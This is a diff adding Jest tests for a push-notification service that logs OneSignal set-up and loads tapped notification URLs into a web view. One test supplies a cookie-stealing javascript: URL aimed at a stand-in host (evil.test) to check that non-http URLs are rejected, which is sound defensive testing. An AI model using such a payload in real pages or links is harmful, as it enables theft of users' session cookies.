@@ -1,0 +1,311 @@
+/** @jest-environment node */
+import { ControllerRegistry } from '../kit/ControllerRegistry';
+import { ObservableFlag } from '../kit/ObservableFlag';
+import { FakeConnectivity } from '../platform/connectivity/fake';
+import { RecordingDevLog } from '../platform/devLog/fake';
+import { FakePushClient, pushNotification } from '../platform/push/fake';
+import type { PushSubscription, PushSubscriptionChange } from '../platform/push/types';
+import { FakeSystemUi } from '../platform/systemUi/fake';
+import { FakeWebViewHandle } from '../platform/webView/fake';
+import type { WebViewHandle } from '../platform/webView/types';
+import { startUp } from '../startUp';
+import { WebViewController } from '../viewer/WebViewController';
+
+import { LOG_RULE_LINE, NotificationService, type WebViewHost } from './NotificationService';
+
+const SITE = 'https://members.example.com';
+const APP_ID = '3f2504e0-4f89-41d3-9a0c-0305e82c3301';
+
+/** The site controller as the service sees it, with the web view screen's part played by the test. */
+class FakeSite implements WebViewHost {
+  webViewController: FakeWebViewHandle | null = null;
+  /** Every web view created so far, oldest first. */
+  readonly handles: FakeWebViewHandle[] = [];
+  readonly isConnected = new ObservableFlag(true);
+  lookups = 0;
+  private readonly _created = new Set<(handle: WebViewHandle) => void>();
+
+  onWebViewCreated(listener: (handle: WebViewHandle) => void): () => void {
+    this._created.add(listener);
+    return () => this._created.delete(listener);
+  }
+
+  /** A web view screen creates its web view, opening `startUrl`. */
+  createWebView(startUrl = SITE): FakeWebViewHandle {
+    const handle = new FakeWebViewHandle(startUrl);
+    this.webViewController = handle;
+    this.handles.push(handle);
+    for (const listener of [...this._created]) listener(handle);
+    return handle;
+  }
+
+  /** The offline page replaces the site: the web view goes, its handle stays and turns inert. */
+  goOffline(): void {
+    this.isConnected.value = false;
+    this.webViewController?.detach();
+  }
+}
+
+function setUp(find?: () => WebViewHost) {
+  const client = new FakePushClient();
+  const devLog = new RecordingDevLog();
+  const site = new FakeSite();
+  NotificationService.configure({
+    client,
+    devLog,
+    settings: { siteBaseUrl: SITE, pushAppId: APP_ID },
+    findWebViewController:
+      find ??
+      (() => {
+        site.lookups += 1;
+        return site;
+      }),
+  });
+  return { client, devLog, site, lines: devLog.lines };
+}
+
+const HANDLERS = [
+  'addSubscriptionObserver',
+  'addForegroundWillDisplayListener',
+  'addClickListener',
+];
+
+describe('NotificationService.initialize', () => {
+  it.each<[string, PushSubscription, string[]]>([
+    [
+      'a first start (nothing available yet)',
+      { id: null, token: null, optedIn: null },
+      [
+        '  • Player ID: not available yet',
+        '  • Push Token: not available yet',
+        '  • Subscribed: false',
+      ],
+    ],
+    [
+      'a subscription with id, token and opted-in',
+      { id: 'sub-7', token: 'tok-9', optedIn: true },
+      ['  • Player ID: sub-7', '  • Push Token: tok-9', '  • Subscribed: true'],
+    ],
+  ])('logs every step in order for %s', async (_case, subscription, statusLines) => {
+    const { client, lines } = setUp();
+    client.subscription = subscription;
+    await NotificationService.initialize();
+    expect(lines).toEqual([
+      '[Velmora] OneSignal initializing...',
+      '[Velmora] OneSignal SDK initialized successfully',
+      '[Velmora] Notification permission requested → granted: true',
+      '[Velmora] Initial Subscription Status:',
+      ...statusLines,
+      '[Velmora] OneSignal setup completed successfully',
+    ]);
+    expect(client.appId).toBe(APP_ID);
+    expect(client.fallbackToSettings).toBe(true);
+    expect(client.calls).toEqual([
+      'initialize',
+      'requestPermission',
+      'getSubscription',
+      ...HANDLERS,
+    ]);
+  });
+
+  it('completes with all three handlers when permission is denied', async () => {
+    const { client, lines } = setUp();
+    client.permission = false;
+    await NotificationService.initialize();
+    expect(lines[2]).toBe('[Velmora] Notification permission requested → granted: false');
+    expect(lines.at(-1)).toBe('[Velmora] OneSignal setup completed successfully');
+    expect(client.calls.slice(-3)).toEqual(HANDLERS);
+  });
+
+  it('waits for the answer to the permission request before going on', async () => {
+    const { client, lines } = setUp();
+    client.holdPermission = true;
+    let done = false;
+    const initializing = NotificationService.initialize().then(() => (done = true));
+    await new Promise((resolve) => setTimeout(resolve, 0));
+    expect(done).toBe(false);
+    expect(lines).toHaveLength(2);
+    expect(client.calls).toEqual(['initialize', 'requestPermission']);
+    client.answerPermission();
+    await initializing;
+    expect(client.calls.slice(-3)).toEqual(HANDLERS);
+  });
+
+  it.each<[string, (client: FakePushClient) => void, string[]]>([
+    [
+      'the permission request fails',
+      (client) => (client.permission = new Error('no activity')),
+      ['[Velmora] OneSignal initializing...', '[Velmora] OneSignal SDK initialized successfully'],
+    ],
+    [
+      "the client's set-up throws",
+      (client) => (client.initializeError = new Error('no activity')),
+      ['[Velmora] OneSignal initializing...'],
+    ],
+  ])('logs the two failure lines and registers nothing when %s', async (_case, breakIt, before) => {
+    const { client, lines } = setUp();
+    breakIt(client);
+    await expect(NotificationService.initialize()).resolves.toBeUndefined();
+    expect(lines.slice(0, -2)).toEqual(before);
+    expect(lines.at(-2)).toBe('[Velmora] OneSignal initialization FAILED: Error: no activity');
+    expect(lines.at(-1)).toMatch(/^\[Velmora\] Stack trace: Error: no activity\n\s+at /);
+    expect(client.calls.filter((call) => HANDLERS.includes(call))).toEqual([]);
+  });
+
+  it("lets start-up reach the first screen when the client's set-up throws", async () => {
+    const { client } = setUp();
+    client.initializeError = new Error('native module missing');
+    const events: string[] = [];
+    // The controller schedules its ready hook for the next frame; nothing here needs it to run.
+    jest.useFakeTimers();
+    await startUp({
+      initStorage: async () => undefined,
+      createController: () =>
+        new WebViewController(new FakeConnectivity(), {
+          isLoggedIn: () => false,
+          setLoggedIn: async () => undefined,
+        }),
+      registry: new ControllerRegistry(),
+      initNotifications: () => NotificationService.initialize(),
+      systemUi: new FakeSystemUi(),
+      attachRoot: () => events.push('root'),
+    });
+    jest.useRealTimers();
+    expect(events).toEqual(['root']);
+  });
+});
+
+describe('NotificationService handlers', () => {
+  async function initialized() {
+    const context = setUp();
+    await NotificationService.initialize();
+    context.lines.length = 0;
+    return context;
+  }
+
+  it.each<[string, PushSubscriptionChange, string, string, string]>([
+    ['with id and token', { id: 'sub-7', token: 'tok-9', optedIn: true }, 'true', 'sub-7', 'tok-9'],
+    ['without id and token', { id: null, token: null, optedIn: false }, 'false', 'null', 'null'],
+  ])('logs a subscription change %s in six lines', async (_case, change, optedIn, id, token) => {
+    const { client, lines } = await initialized();
+    client.changeSubscription(change);
+    expect(lines).toEqual([
+      LOG_RULE_LINE,
+      '[Velmora] Push Subscription CHANGED:',
+      `  • optedIn: ${optedIn}`,
+      `  • id: ${id}`,
+      `  • token: ${token}`,
+      LOG_RULE_LINE,
+    ]);
+    expect(LOG_RULE_LINE).toBe('━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━━');
+  });
+
+  it.each([
+    [{ title: 'Bonus', body: 'Your reward is ready' }, 'Bonus | Your reward is ready'],
+    [{}, 'No title | No body'],
+  ])('logs a foreground notification and displays it (%j)', async (fields, text) => {
+    const { client, lines } = await initialized();
+    client.receiveInForeground(pushNotification({ notificationId: 'n-5', ...fields }));
+    expect(lines).toEqual([`[Velmora] Foreground notification → ${text}`]);
+    expect(client.displayed).toEqual(['n-5']);
+  });
+});
+
+describe('NotificationService tapped notifications', () => {
+  async function initialized(find?: () => WebViewHost) {
+    const context = setUp(find);
+    await NotificationService.initialize();
+    context.lines.length = 0;
+    const tap = (additionalData?: { [key: string]: unknown }) =>
+      context.client.tap(pushNotification({ additionalData }));
+    return { ...context, tap };
+  }
+
+  it.each<[string, { [key: string]: unknown } | undefined, string]>([
+    ['the "url" value', { url: `${SITE}/promo` }, `${SITE}/promo`],
+    ['the fallback when data is absent', undefined, `${SITE}/login`],
+    ['a value without a scheme, unchanged', { url: 42 }, '42'],
+    ['an empty text, unchanged', { url: '' }, ''],
+  ])('loads %s into the live web view', async (_case, data, url) => {
+    const { site, lines, tap } = await initialized();
+    const handle = site.createWebView();
+    tap(data);
+    expect(lines).toEqual([
+      '[Velmora] Notification clicked',
+      `[Velmora] Opening URL from notification: ${url}`,
+    ]);
+    expect(handle.calls).toEqual([{ op: 'loadUrl', url }]);
+  });
+
+  it('logs and drops a URL that is not a web URL, and keeps nothing for later', async () => {
+    const { site, lines, tap } = await initialized();
+    tap({ url: 'javascript:fetch("//evil.test?c="+document.cookie)' });
+    site.createWebView();
+    tap({ deep_link: 'intent://pay#Intent;end' });
+    expect(lines.filter((line) => line.includes('not loaded'))).toEqual([
+      '[Velmora] URL not loaded: only http and https are opened, not javascript:',
+      '[Velmora] URL not loaded: only http and https are opened, not intent:',
+    ]);
+    expect(site.handles.map((handle) => handle.calls)).toEqual([[]]);
+  });
+
+  it('keeps a tap that arrives before any web view and loads it once into the first one', async () => {
+    const { site, lines, tap } = await initialized();
+    tap({ url: `${SITE}/old` });
+    tap({ url: `${SITE}/news` });
+    expect(lines).toEqual([
+      '[Velmora] Notification clicked',
+      `[Velmora] Opening URL from notification: ${SITE}/old`,
+      '[Velmora] No web view to load it yet → kept for the next one',
+      '[Velmora] Notification clicked',
+      `[Velmora] Opening URL from notification: ${SITE}/news`,
+      '[Velmora] No web view to load it yet → kept for the next one',
+      `  • replaces the kept URL: ${SITE}/old`,
+    ]);
+    const first = site.createWebView(`${SITE}/register`);
+    expect(first.calls).toEqual([{ op: 'loadUrl', url: `${SITE}/news` }]);
+    expect(lines.at(-1)).toBe(`[Velmora] Opening kept URL from notification: ${SITE}/news`);
+    site.goOffline();
+    site.isConnected.value = true;
+    expect(site.createWebView(`${SITE}/register`).calls).toEqual([]);
+  });
+
+  it('keeps a tap that arrives while the offline page is shown for the web view that follows', async () => {
+    const { site, tap } = await initialized();
+    const before = site.createWebView();
+    site.goOffline();
+    tap({ link: `${SITE}/messages` });
+    site.isConnected.value = true;
+    const after = site.createWebView();
+    expect(before.calls).toEqual([]);
+    expect(after.calls).toEqual([{ op: 'loadUrl', url: `${SITE}/messages` }]);
+  });
+
+  it('looks the controller up at the first tap only', async () => {
+    const { site, tap } = await initialized();
+    expect(site.lookups).toBe(0);
+    tap();
+    tap();
+    expect(site.lookups).toBe(1);
+  });
+
+  it('logs a load that throws', async () => {
+    const { lines, site, tap } = await initialized();
+    const handle = site.createWebView();
+    handle.loadUrl = () => {
+      throw new Error('web view destroyed');
+    };
+    tap();
+    expect(lines.at(-1)).toBe('[Velmora] Failed to load URL: Error: web view destroyed');
+  });
+
+  it('logs a failed controller look-up', async () => {
+    const { lines, tap } = await initialized(() =>
+      new ControllerRegistry().find(WebViewController),
+    );
+    tap();
+    expect(lines.at(-1)).toBe(
+      '[Velmora] Failed to load URL: Error: WebViewController is not registered',
+    );
+  });
+});
